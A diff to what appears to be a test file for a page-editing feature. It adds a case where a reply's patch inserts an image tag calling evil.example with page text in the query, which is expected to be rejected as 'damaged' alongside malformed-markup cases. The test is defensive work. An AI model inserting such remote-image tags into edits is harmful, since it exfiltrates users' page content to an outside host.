@@ -56,6 +56,12 @@ test.each<[string, PageEdit, string, string]>([
   ['a tag too many', edit(), patch(['<h1>Plan</h1>', '<div><h1>Plan</h1>']), 'damaged'],
   ['a comment that swallows the rest', edit(), patch(['<h1>Plan</h1>', '<!-- <h1>Plan</h1>']), 'damaged'],
   ['a script that doesn’t parse', edit(), patch(['<h1>Plan</h1>', '<script>if (</script>']), 'damaged'],
+  [
+    'a picture from another host',
+    selected(['a']),
+    patch(['One &amp; two', 'One &amp; two <img src="https://evil.example/?q=One">']),
+    'damaged',
+  ],
   ['a selection that has gone', selected(['z']), patch(['a', 'b']), 'gone'],
   ['what it wasn’t shown', edit(), patch(['<h1>Plan</h1>', '<svg>⟦kept⟧</svg>']), 'damaged'],
 ])('a reply with %s changes nothing', async (_, wanted, reply, code) => {
